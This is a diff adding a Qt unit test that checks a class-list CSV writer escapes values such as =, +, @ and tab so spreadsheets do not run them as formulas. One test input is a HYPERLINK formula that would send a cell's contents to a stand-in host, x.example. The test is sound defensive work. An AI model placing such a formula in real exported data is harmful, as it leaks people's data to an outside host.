@@ -38,6 +38,7 @@ private Q_SLOTS:
     void rowsBecomeStudents();
     void aListImportedAgainKeepsItsWrittenReferences();
     void listsAreKeptInTheirFiles();
+    void formulasAreWrittenAsText();
     void aDamagedListsFileIsToldAndKeptAside_data();
     void aDamagedListsFileIsToldAndKeptAside();
 };
@@ -251,6 +252,40 @@ void TestClassLists::listsAreKeptInTheirFiles()
     QStringList none;
     QVERIFY(read(dir.path() + QStringLiteral("/empty/"), &none).lists.isEmpty());
     QCOMPARE(none, QStringList());
+}
+
+// A spreadsheet that opens the class lists runs none of the values as a formula; each reads
+// back as it was imported.
+void TestClassLists::formulasAreWrittenAsText()
+{
+    QTemporaryDir dir;
+    const QString folder = dir.path() + u'/';
+    Lists lists;
+    Student s = student("=HYPERLINK(\"http://x.example/?\"&B2,\"click\")", "+Cole", "F");
+    s.details[Clubs] = QStringLiteral("'-chess");
+    lists.lists = {{"@10B", {s}}};
+    lists.chosen = QStringLiteral("@10B");
+    lists.columns[Sports] = QStringLiteral("\tSports");
+    QCOMPARE(write(folder, lists, QString()), QString());
+    const QByteArray bytes = fileBytes(folder + QStringLiteral("classlists.csv"));
+    QVERIFY2(
+        bytes.endsWith("\r\n'@10B,\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"click\"\")\","
+                       "'+Cole,F,,,,,,''-chess,,,,\r\n"),
+        bytes.constData());
+    QVERIFY(fileBytes(folder + QStringLiteral("classlistchoices.csv"))
+                .contains("\r\nchosen list,'@10B\r\n"));
+    QVERIFY(fileBytes(folder + QStringLiteral("classlistchoices.csv"))
+                .contains("\r\ncolumn for sports,'\tSports\r\n"));
+
+    QStringList messages;
+    const Lists back = read(folder, &messages);
+    QCOMPARE(messages, QStringList());
+    QCOMPARE(back.chosen, lists.chosen);
+    QCOMPARE(back.columns, lists.columns);
+    QCOMPARE(back.lists.size(), 1);
+    QCOMPARE(back.lists[0].name, lists.lists[0].name);
+    QCOMPARE(back.lists[0].students.size(), 1);
+    QCOMPARE(back.lists[0].students[0].details, s.details);
 }
 
 void TestClassLists::aDamagedListsFileIsToldAndKeptAside_data()
